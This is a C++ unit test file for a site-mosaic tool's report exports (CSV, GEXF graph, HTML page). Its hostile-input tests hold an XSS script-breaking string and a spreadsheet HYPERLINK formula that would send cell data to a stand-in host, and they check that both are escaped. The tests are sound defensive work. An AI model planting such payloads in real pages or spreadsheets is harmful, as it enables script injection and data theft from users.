// The exports and the page as files: what they say agrees with the state the
// run left, they read back with the tools other programs use, and hostile
// URLs cannot break them.
#include <gtest/gtest.h>

#include <cstdlib>
#include <sys/wait.h>
#include <unistd.h>
#include <filesystem>
#include <fstream>
#include <map>
#include <set>
#include <sstream>

#include <libxml/xmlreader.h>
#include <nlohmann/json.hpp>

#include "data/EtatPartage.h"
#include "pipeline/Pipeline.h"
#include "report/Carte.h"
#include "report/Images.h"
#include "report/Rapport.h"
#include "site/Csv.h"
#include "tests/support/ContenuFichiers.h"
#include "tests/support/DossierTemporaire.h"
#include "zones/Inspecteur.h"

using namespace sm;
using namespace sm::report;

namespace {

// A stand-in for the PNG encoder: the exports do not depend on it.
std::string FauxPng(const Bitmap& b) { return "PNG " + std::to_string(b.Width()) + "x" + std::to_string(b.Height()); }

// Runs the exports with the fake encoder and indexes them by file name. An entry without a value
// is a file the run did not produce; a name missing altogether makes at() throw, so the tests can
// tell the two apart.
std::map<std::string, std::optional<std::string>> Produits(const EtatPartage& etat, const Deroulement& d) {
    InfosRun infos;
    infos.entree = "examples";
    infos.png = FauxPng;
    std::map<std::string, std::optional<std::string>> r;
    for (auto& p : ProduitsRapport(etat, d, infos)) r[p.nom] = p.octets;
    return r;
}

// RFC 4180 lines: quoted fields, doubled quotes.
std::vector<std::vector<std::string>> LitCsv(const std::string& texte) {
    // Starts with one empty row so that lignes.back() is valid from the first character on.
    std::vector<std::vector<std::string>> lignes(1);
    std::string champ;
    // vide stays true until the current row receives a character or an opening quote; only the end
    // of the text looks at it.
    bool guillemets = false, vide = true;
    for (std::size_t k = 0; k < texte.size(); ++k) {
        const char c = texte[k];
        if (guillemets) {
            // Inside quotes, two quotes in a row stand for one and both are consumed here. Tested
            // before the closing quote, or a doubled quote would end the field.
            if (c == '"' && k + 1 < texte.size() && texte[k + 1] == '"') champ += '"', ++k;
            else if (c == '"') guillemets = false;
            else champ += c;
        } else if (c == '"') guillemets = true, vide = false;
        else if (c == ',') lignes.back().push_back(champ), champ.clear();
        else if (c == '\n') {
            // Reached only outside quotes: a line break inside a quoted field goes into champ and
            // does not split the row.
            lignes.back().push_back(champ), champ.clear();
            lignes.emplace_back();
            vide = true;
        } else champ += c, vide = false;
    }
    // A text ending in a line break leaves an empty row at the back, which is dropped; without
    // that line break the last field is still pending and is pushed here. An empty text gives no
    // rows at all.
    if (!vide || !lignes.back().empty()) lignes.back().push_back(champ);
    else lignes.pop_back();
    return lignes;
}

// Takes the island number from the first line of the inspector's text, 0 for a cell outside any
// island. Any other first line fails the test but still returns 0. The lines must not be empty.
int IlotDesLignes(const std::vector<std::string>& lignes) {
    const std::string prefixe = "   Ilot n\xC2\xB0";
    if (lignes.front().rfind(prefixe, 0) == 0) return std::stoi(lignes.front().substr(prefixe.size()));
    EXPECT_EQ(lignes.front(), "   Hors Ilots");
    return 0;
}

// What the tests need of a graph file. A node's label shares the map with its attvalues, which are
// keyed by their "for" attribute. Edges keep the order of the document, since they are compared
// one by one with the rows of Liens.
struct Gexf {
    std::map<std::string, std::map<std::string, std::string>> noeuds;  // id -> attvalues (+ "label")
    std::vector<std::array<std::string, 3>> aretes;                     // source, target, weight
};

// Read back with libxml2's reader; any XML error fails the test.
Gexf LitGexf(const std::string& texte) {
    Gexf g;
    xmlTextReaderPtr r = xmlReaderForMemory(texte.data(), int(texte.size()), "graph.gexf", "UTF-8", XML_PARSE_NONET);
    EXPECT_NE(r, nullptr);
    if (!r) return g;
    // The reader hands over an allocated string, so it is copied and then freed. A missing
    // attribute reads as an empty string.
    auto attr = [&](const char* nom) {
        xmlChar* v = xmlTextReaderGetAttribute(r, reinterpret_cast<const xmlChar*>(nom));
        std::string s = v ? reinterpret_cast<const char*>(v) : "";
        xmlFree(v);
        return s;
    };
    // The reader only moves forward, so an attvalue belongs to the last node opened before it;
    // this remembers that node's id.
    std::string courant;
    int rc;
    // Each read returns 1 for a node, 0 at the end of the document and a negative value on an
    // error. The value that ends the loop is checked below, otherwise a truncated file would pass
    // for a short one.
    while ((rc = xmlTextReaderRead(r)) == 1) {
        // Text and closing tags are skipped, so each element counts once.
        if (xmlTextReaderNodeType(r) != XML_READER_TYPE_ELEMENT) continue;
        const std::string nom = reinterpret_cast<const char*>(xmlTextReaderConstLocalName(r));
        if (nom == "node") {
            courant = attr("id");
            EXPECT_EQ(g.noeuds.count(courant), 0u) << "node " << courant << " twice";
            g.noeuds[courant]["label"] = attr("label");
        } else if (nom == "attvalue") {
            g.noeuds[courant][attr("for")] = attr("value");
        } else if (nom == "edge") {
            g.aretes.push_back({attr("source"), attr("target"), attr("weight")});
        }
    }
    EXPECT_EQ(rc, 0) << "libxml2 stopped on an error";
    xmlFreeTextReader(r);
    return g;
}

// Default stream formatting writes a whole number without decimals: a page held as the double 16
// gives "16", which matches the ids made with std::to_string, while 2.5 stays "2.5".
std::string Nombre(double v) {
    std::ostringstream s;
    s << v;
    return s.str();
}

// Runs the pipeline once for the whole suite. The tests share the resulting state and its run
// record, so they must only read them; a change made in one would show in the next.
class RapportExemple : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        // The state is created value-initialised on the heap, then released to the static pointer,
        // which TearDownTestSuite deletes.
        etat_ = std::make_unique<EtatPartage>().release();
        d_ = new Deroulement(ExecutePipeline(*etat_, SITEMOSAIC_EXEMPLES, 7));
        ASSERT_FALSE(d_->etapeEnErreur);
    }
    static void TearDownTestSuite() {
        delete etat_;
        delete d_;
    }
    static EtatPartage* etat_;
    static Deroulement* d_;
};
EtatPartage* RapportExemple::etat_ = nullptr;
Deroulement* RapportExemple::d_ = nullptr;

}  // namespace

TEST_F(RapportExemple, CellsCsvHoldsEveryCellWithItsPageUrlAndTheInspectorsIsland) {
    const auto produits = Produits(*etat_, *d_);
    const auto lignes = LitCsv(*produits.at("cells.csv"));
    // 50 x 50 cells and the header.
    ASSERT_EQ(lignes.size(), 2501u);
    EXPECT_EQ(lignes[0], (std::vector<std::string>{"column", "row", "page", "url", "island"}));
    std::set<int> ilotsVus;
    for (std::size_t k = 1; k < lignes.size(); ++k) {
        const auto& l = lignes[k];
        ASSERT_EQ(l.size(), 5u);
        const int c = std::stoi(l[0]), r = std::stoi(l[1]);
        // The header is row 0, so row k describes the cell of index k - 1.
        EXPECT_EQ(IndiceCellule(c, r), int(k - 1)) << "row by row";
        EXPECT_EQ(std::stoi(l[2]), etat_->Grille(c, r));
        EXPECT_EQ(l[3], etat_->URLs[etat_->Grille(c, r)]);
        // The island column is checked against the text the inspector gives for the same cell,
        // with 0 on both sides for a cell outside the islands.
        EXPECT_EQ(std::stoi(l[4]), IlotDesLignes(pickitup(*etat_, c, r, true))) << c << "," << r;
        ilotsVus.insert(std::stoi(l[4]));
    }
    // 0 counts as one of the values, so more than two of them means at least two islands.
    EXPECT_GT(ilotsVus.size(), 2u) << "the example puts cells on islands";
}

TEST_F(RapportExemple, IslandsCsvFollowsTheIslandList) {
    const auto produits = Produits(*etat_, *d_);
    const auto lignes = LitCsv(*produits.at("islands.csv"));
    // The cells the window's inspector names each island for: those are the
    // cells of cells.csv that name it, and the count islands.csv gives, so
    // that no island of islands.csv has cells no line of cells.csv names.
    std::map<int, int> nommees;
    // Counts the cells by island number over the whole grid; key 0 gathers those outside the
    // islands.
    for (int c = 1; c <= 50; ++c)
        for (int r = 1; r <= 50; ++r) ++nommees[IlotDesLignes(pickitup(*etat_, c, r, true))];
    std::map<int, int> dansCells;
    for (const auto& l : LitCsv(*produits.at("cells.csv"))) if (l[4] != "island") ++dansCells[std::stoi(l[4])];
    EXPECT_EQ(dansCells, nommees);
    ASSERT_GE(lignes.size(), 3u);
    EXPECT_EQ(lignes[0], (std::vector<std::string>{"island", "borders", "cells", "pages"}));
    std::size_t k = 1;
    // An island's number is its place in the linked list, starting at 1. As row 0 is the header,
    // the same k also picks its row in the file.
    for (const Ilot* ilot = etat_->Ilots; ilot != nullptr; ilot = ilot->IlotSuivant, ++k) {
        ASSERT_LT(k, lignes.size());
        const auto& l = lignes[k];
        EXPECT_EQ(l[0], std::to_string(k));
        std::set<int> cellules;
        std::set<std::int32_t> pages;
        int bords = 0;
        // Each element of the list is one border segment. It is turned into the two cells it
        // separates, and the pages of both sides are what the island joins.
        for (const CaseIlot* c = ilot->Cases; c; c = c->Suivante, ++bords) {
            int c1, r1, c2, r2;
            ASSERT_TRUE(CellulesDuBord(c->U, c->V, c1, r1, c2, r2));
            // Side by side: the two cells differ by one step.
            EXPECT_EQ(std::abs(c1 - c2) + std::abs(r1 - r2), 1);
            for (auto [cc, rr] : {std::pair{c1, r1}, std::pair{c2, r2}}) {
                cellules.insert(IndiceCellule(cc, rr));
                pages.insert(etat_->Grille(cc, rr));
            }
        }
        EXPECT_EQ(l[1], std::to_string(bords));
        // An island may be named by no cell and then has 0. The count() test keeps operator[] from
        // adding a key, which would inflate the size checked at the end.
        EXPECT_EQ(l[2], std::to_string(nommees.count(int(k)) ? nommees[int(k)] : 0)) << "island " << k;
        std::set<std::int32_t> listees;
        // The pages are separated by blanks and compared as a set, so their order in the file does
        // not matter.
        std::istringstream s(l[3]);
        for (std::int32_t p; s >> p;) listees.insert(p);
        EXPECT_EQ(listees, pages) << "what island " << k << " joins";
    }
    // After the loop k is the number of islands plus one, so this rules out surplus rows.
    EXPECT_EQ(k, lignes.size());
    EXPECT_GT(nommees.size(), 2u) << "the example puts cells on islands";
}

TEST_F(RapportExemple, GexfReadsBackWithEveryPageAndEveryLink) {
    const Gexf g = LitGexf(*Produits(*etat_, *d_).at("graph.gexf"));
    // Liens(0, 1) holds the number of links; the links themselves are in rows 1 to n.
    const int n = int(etat_->Liens(0, 1));
    ASSERT_EQ(g.aretes.size(), std::size_t(n));
    std::set<std::string> attendus;
    for (int k = 1; k <= n; ++k) {
        EXPECT_EQ(g.aretes[k - 1][0], Nombre(etat_->Liens(k, 1)));
        EXPECT_EQ(g.aretes[k - 1][1], Nombre(etat_->Liens(k, 2)));
        // Compared as numbers, because the spelling of the weight is free; the equality is exact,
        // so the text must give back the same double.
        EXPECT_EQ(std::stod(g.aretes[k - 1][2]), etat_->Liens(k, 3));
        attendus.insert(Nombre(etat_->Liens(k, 1)));
        attendus.insert(Nombre(etat_->Liens(k, 2)));
    }
    std::map<std::int32_t, int> cellules;
    for (int i = 1; i <= 50; ++i)
        for (int j = 1; j <= 50; ++j) ++cellules[etat_->Grille(i, j)];
    // The expected nodes are the union of three sources: both ends of every link, every page
    // holding a cell, and every index from 1 to 100 with a URL. A page found in only one of them
    // still needs its node.
    for (auto [p, nb] : cellules) attendus.insert(std::to_string(p));
    for (int k = 1; k <= 100; ++k)
        if (!etat_->URLs[k].empty()) attendus.insert(std::to_string(k));
    std::set<std::string> lus;
    for (const auto& [id, attrs] : g.noeuds) {
        lus.insert(id);
        const int p = std::stoi(id);
        EXPECT_EQ(attrs.at("url"), etat_->URLs[p]);
        EXPECT_EQ(attrs.at("cells"), std::to_string(cellules.count(p) ? cellules[p] : 0));
    }
    EXPECT_EQ(lus, attendus);
    // Page 16 is where the depth count starts.
    EXPECT_EQ(g.noeuds.at("16").at("depth"), "0");
}

TEST_F(RapportExemple, EveryPageOfTheMapHasItsOwnColour) {
    const Carte carte = AnalyseCarte(*etat_, *d_);
    std::set<std::tuple<int, int, int>> couleurs;
    for (const auto& p : carte.pages) couleurs.insert({p.couleur.r, p.couleur.g, p.couleur.b});
    // The set merges equal colours, so two pages sharing one would make it smaller than the list.
    EXPECT_EQ(couleurs.size(), carte.pages.size());
    EXPECT_GT(carte.pages.size(), 50u);
}

TEST_F(RapportExemple, ThePageCarriesTheEmbeddedFilesAndTheRunsData) {
    InfosRun infos;
    infos.entree = "examples";
    infos.png = FauxPng;
    const std::string page = PageRapport(*etat_, *d_, infos);
    for (const char* fichier : {"report.js", "report.css"}) {
        const std::string texte = test::LitFichier(std::string(SITEMOSAIC_PAGE) + "/" + fichier);
        // Searching for an empty text always succeeds, so an unreadable file would make the next
        // check pass for nothing.
        ASSERT_FALSE(texte.empty());
        EXPECT_NE(page.find(texte), std::string::npos) << fichier << " is embedded as it stands";
    }
    // The seed given to the pipeline in SetUpTestSuite, written as a string.
    EXPECT_NE(page.find("\"seed\":\"7\""), std::string::npos);
    EXPECT_NE(page.find("data:image/png;base64,"), std::string::npos);
}

// URLs that would end the data's <script>, quote an attribute, or break XML.
TEST(RapportHostile, MarkupQuotesAndBadBytesStayInsideEveryFile) {
    auto etat = std::make_unique<EtatPartage>();
    etat->URLs[0] = "16";
    etat->URLs[1] = "</script><script>alert(1)</script>";
    etat->URLs[2] = "a\"b,c\nd";
    // The bytes ff and fe never occur in UTF-8, and XML 1.0 forbids the control character 01:
    // three replacement characters are expected for them below.
    etat->URLs[16] = std::string("bad\xff\xfe utf8 \x01 ctl & <x>");
    // A table URL a spreadsheet would evaluate as a live link.
    etat->URLs[3] = "=HYPERLINK(\"http://x.example/?\"&A1,\"open\")";
    etat->Liens(0, 1) = 2;
    etat->Liens(1, 1) = 16, etat->Liens(1, 2) = 1, etat->Liens(1, 3) = 2.5;
    etat->Liens(2, 1) = 16, etat->Liens(2, 2) = 2, etat->Liens(2, 3) = 1;
    // Columns 1 to 10 go to page 3 and 11 to 20 to page 1; beyond, rows 1 to 25 go to page 2 and
    // the others to page 16. Hence cell (1, 1) shows the formula and cell (30, 1) the URL with the
    // quote and line break.
    for (int i = 1; i <= 50; ++i)
        for (int j = 1; j <= 50; ++j) etat->Grille(i, j) = i <= 10 ? 3 : i <= 20 ? 1 : (j <= 25 ? 2 : 16);
    Deroulement d;
    // Only these two stages count as done, which decides which files are expected.
    d.terminees = {Etape::Chargement, Etape::Mosaique};
    const auto produits = Produits(*etat, d);

    const std::string& page = *produits.at("report.html");
    std::size_t fermetures = 0;
    // Counts every closing tag in the text. The URL of page 1 holds two, so unescaped it would
    // raise the count.
    for (std::size_t p = page.find("</script"); p != std::string::npos; p = page.find("</script", p + 1)) ++fermetures;
    EXPECT_EQ(fermetures, 3u) << "only the page's own three script elements close";

    const auto cellules = LitCsv(*produits.at("cells.csv"));
    ASSERT_EQ(cellules.size(), 2501u);
    // The + 1 skips the header. The quote, the comma and the line break must all come back inside
    // one field.
    EXPECT_EQ(cellules[IndiceCellule(30, 1) + 1][3], "a\"b,c\nd");
    // Written as text, and read back as the URL it is.
    const std::string& formule = cellules[IndiceCellule(1, 1) + 1][3];
    EXPECT_EQ(formule, "'=HYPERLINK(\"http://x.example/?\"&A1,\"open\")");
    EXPECT_EQ(csv::SansGardeTableur(formule), etat->URLs[3]);

    const Gexf g = LitGexf(*produits.at("graph.gexf"));
    // Pages 1, 2, 3 and 16. Page 3 has no link and is there through its cells and its URL.
    ASSERT_EQ(g.noeuds.size(), 4u);
    EXPECT_EQ(g.noeuds.at("1").at("url"), "</script><script>alert(1)</script>");
    EXPECT_EQ(g.noeuds.at("16").at("url"), "bad\xEF\xBF\xBD\xEF\xBF\xBD utf8 \xEF\xBF\xBD ctl & <x>");
    EXPECT_EQ(g.aretes.size(), 2u);

    // The zones did not run: no islands file, and a stale one would be removed.
    EXPECT_FALSE(produits.at("islands.csv").has_value());
    EXPECT_TRUE(produits.at("mosaique-couleurs.png").has_value());
}

// The page is ASCII from end to end (a browser decodes it several times
// faster than one holding any other character): the title's characters
// become references, the data's \u escapes; both read back the same, bad
// bytes as U+FFFD.
TEST(RapportHostile, ThePageIsAsciiAndItsTextReadsBack) {
    auto etat = std::make_unique<EtatPartage>();
    etat->URLs[0] = "16";
    etat->URLs[1] = "http://x.example/caf\xc3\xa9/\xe2\x80\x94/\xf0\x9f\x98\x80";  // é, an em dash, an emoji
    etat->URLs[16] = std::string("cut \xe2\x82 and stray \xbf \xed\xa0\x80");  // a cut sequence, a surrogate
    etat->Liens(0, 1) = 1;
    etat->Liens(1, 1) = 16, etat->Liens(1, 2) = 1, etat->Liens(1, 3) = 1;
    for (int i = 1; i <= 50; ++i)
        for (int j = 1; j <= 50; ++j) etat->Grille(i, j) = i <= 25 ? 1 : 16;
    Deroulement d;
    d.terminees = {Etape::Chargement, Etape::Mosaique};
    InfosRun infos;
    // The input's name ends up in the title, so it carries an accent, a dash and a bad byte of its
    // own.
    infos.entree = "caf\xc3\xa9 \xe2\x80\x94 \xff";
    infos.png = FauxPng;
    std::string page;
    for (auto& p : ProduitsRapport(*etat, d, infos))
        if (p.nom == "report.html") page = *p.octets;
    ASSERT_FALSE(page.empty());
    // The cast matters: where char is signed, a byte above 7f is negative and would pass the
    // comparison. A failure prints the text around the byte.
    for (std::size_t k = 0; k < page.size(); ++k)
        ASSERT_LT(static_cast<unsigned char>(page[k]), 0x80u) << "byte " << k << ": " << page.substr(k > 40 ? k - 40 : 0, 80);
    // Decimal references: 8212 is U+2014, 233 is U+00E9 and 65533 is U+FFFD.
    EXPECT_NE(page.find("<title>sitemosaic &#8212; caf&#233; &#8212; &#65533;</title>"), std::string::npos);
    const std::string debut = "<script type=\"application/json\" id=\"donnees\">";
    const std::size_t a = page.find(debut);
    ASSERT_NE(a, std::string::npos);
    // The first closing tag after the data ends them, which holds only as long as no URL in them
    // contains one unescaped.
    const std::size_t b = page.find("</script>", a);
    const auto donnees = nlohmann::json::parse(page.substr(a + debut.size(), b - a - debut.size()));
    // Indexed by page number, like URLs.
    const auto& urls = donnees["maps"][0]["urls"];
    EXPECT_EQ(urls[1], etat->URLs[1]);
    // The cut sequence e2 82 gives one replacement character and the stray bf another. The
    // surrogate gives three, one per byte, because a0 cannot follow ed in UTF-8.
    EXPECT_EQ(urls[16], "cut \xEF\xBF\xBD and stray \xEF\xBF\xBD \xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD");
}

TEST(RapportHostile, BeforeTheMosaicOnlyThePageAndTheGraph) {
    auto etat = std::make_unique<EtatPartage>();
    Deroulement d;
    d.terminees = {Etape::Chargement};
    // A run stopped in its second stage: the state is still blank, yet the page must be written
    // and carry the stage's name and message.
    d.etapeEnErreur = Etape::Mosaique;
    d.message = "Range check error";
    const auto produits = Produits(*etat, d);
    EXPECT_TRUE(produits.at("report.html").has_value());
    EXPECT_NE(produits.at("report.html")->find("mosaic: Range check error"), std::string::npos);
    EXPECT_TRUE(produits.at("graph.gexf").has_value());
    for (const char* absent : {"cells.csv", "islands.csv", "mosaique-couleurs.png"})
        EXPECT_FALSE(produits.at(absent).has_value()) << absent;
}

// A 3 x 2 picture enlarged 4 times is 12 x 8, and pixel (x, y) comes from (x / 4, y / 4): the
// source pixel (2, 1) fills columns 8 to 11 and rows 4 to 7. The two coloured pixels sit in
// opposite corners, so swapped or mirrored axes would show.
TEST(Agrandit, EachPixelBecomesABlock) {
    Bitmap b(3, 2);
    b.SetPixel(0, 0, {1, 2, 3});
    b.SetPixel(2, 1, {200, 100, 50});
    EXPECT_EQ(Agrandit(b, 1), b);
    const Bitmap g = Agrandit(b, 4);
    ASSERT_EQ(g.Width(), 12);
    ASSERT_EQ(g.Height(), 8);
    for (int y = 0; y < 8; ++y)
        for (int x = 0; x < 12; ++x) EXPECT_EQ(g.Pixel(x, y), b.Pixel(x / 4, y / 4)) << x << "," << y;
    EXPECT_THROW(Agrandit(b, 0), std::invalid_argument);
}

#ifdef SITEMOSAIC_RENDU
// The program's own files: cells.csv against the grille of state.json.
TEST(RenduProgramme, CellsCsvAgreesWithStateJson) {
    const test::DossierTemporaire temp("sm-rapport-");
    const auto dossier = temp / "out";
    // The single quotes keep a path with spaces in one shell word.
    const std::string commande = std::string("'") + SITEMOSAIC_RENDU + "' --dir '" + SITEMOSAIC_EXEMPLES +
                                 "' --seed 12345 --out '" + dossier.string() + "' > /dev/null";
    ASSERT_EQ(std::system(commande.c_str()), 0);
    auto lit = [&](const char* nom) { return test::LitFichier(dossier / nom); };
    const auto etat = nlohmann::json::parse(lit("state.json"));
    const auto lignes = LitCsv(lit("cells.csv"));
    ASSERT_EQ(lignes.size(), 2501u);
    for (std::size_t k = 1; k < lignes.size(); ++k) {
        const int c = std::stoi(lignes[k][0]), r = std::stoi(lignes[k][1]);
        // The grid in state.json is indexed by column, then row, both from 0, while the file
        // counts both from 1.
        EXPECT_EQ(std::stoi(lignes[k][2]), etat["grille"][c - 1][r - 1].get<int>()) << c << "," << r;
        // No shift here: urls is indexed by the page number itself.
        EXPECT_EQ(lignes[k][3], etat["urls"][std::stoi(lignes[k][2])].get<std::string>());
    }
    EXPECT_FALSE(LitGexf(lit("graph.gexf")).aretes.empty());
    // One row per island, plus the header.
    EXPECT_EQ(LitCsv(lit("islands.csv")).size(), etat["ilots"].size() + 1);
}

// Width and height from a PNG's IHDR chunk.
std::pair<std::uint32_t, std::uint32_t> TaillePng(const std::string& png) {
    // Reads four bytes, highest first: 00 00 01 90 gives 400. Going through uint8_t keeps a byte
    // above 7f from being sign-extended into the higher ones. A text that is too short makes at()
    // throw.
    auto mot = [&](std::size_t k) {
        return std::uint32_t(std::uint8_t(png.at(k))) << 24 | std::uint32_t(std::uint8_t(png.at(k + 1))) << 16 |
               std::uint32_t(std::uint8_t(png.at(k + 2))) << 8 | std::uint8_t(png.at(k + 3));
    };
    // The signature takes 8 bytes and the chunk's length 4, so its type is at 12, the width at 16
    // and the height at 20.
    EXPECT_EQ(png.substr(12, 4), "IHDR");
    return {mot(16), mot(20)};
}

TEST(RenduProgramme, ScaleMakesEveryPictureLargerAndIsChecked) {
    const test::DossierTemporaire temp("sm-echelle-");
    const auto dossier = temp / "out";
    // Runs the program and returns its exit code, or -1 if it did not exit normally. The option is
    // left unquoted so that the shell splits "--scale 3" into two words.
    auto lance = [&](const std::string& echelle) {
        // Starts without the output folder, so pictures left by an earlier scale cannot satisfy
        // the checks.
        std::filesystem::remove_all(dossier);
        const std::string commande = std::string("'") + SITEMOSAIC_RENDU + "' --dir '" + SITEMOSAIC_EXEMPLES +
                                     "' --seed 3 --out '" + dossier.string() + "' " + echelle + " > /dev/null 2>&1";
        const int s = std::system(commande.c_str());
        return WIFEXITED(s) ? WEXITSTATUS(s) : -1;
    };
    auto lit = [&](const char* nom) { return test::LitFichier(dossier / nom); };
    // The side in pixels at scale 1; every picture is square.
    const std::pair<const char*, std::uint32_t> tailles[] = {
        {"mosaique.png", 50}, {"contours.png", 400}, {"contours-lisses.png", 400}, {"zones.png", 400},
        {"mosaique-couleurs.png", 400}};
    for (int n : {1, 3}) {
        // For 1 the option is left out, which checks the default. At 3 the sides become 150 and
        // 1200.
        ASSERT_EQ(lance(n == 1 ? "" : "--scale " + std::to_string(n)), 0);
        for (auto [nom, cote] : tailles)
            EXPECT_EQ(TaillePng(lit(nom)), std::pair(cote * n, cote * n)) << nom << " at scale " << n;
    }
    // Just outside each end of the range, not a number, negative, and given twice: each must stop
    // the program with code 2.
    for (const char* faux : {"--scale 0", "--scale 17", "--scale x", "--scale -2", "--scale 2 --scale 3"})
        EXPECT_EQ(lance(faux), 2) << faux;
}
#endif
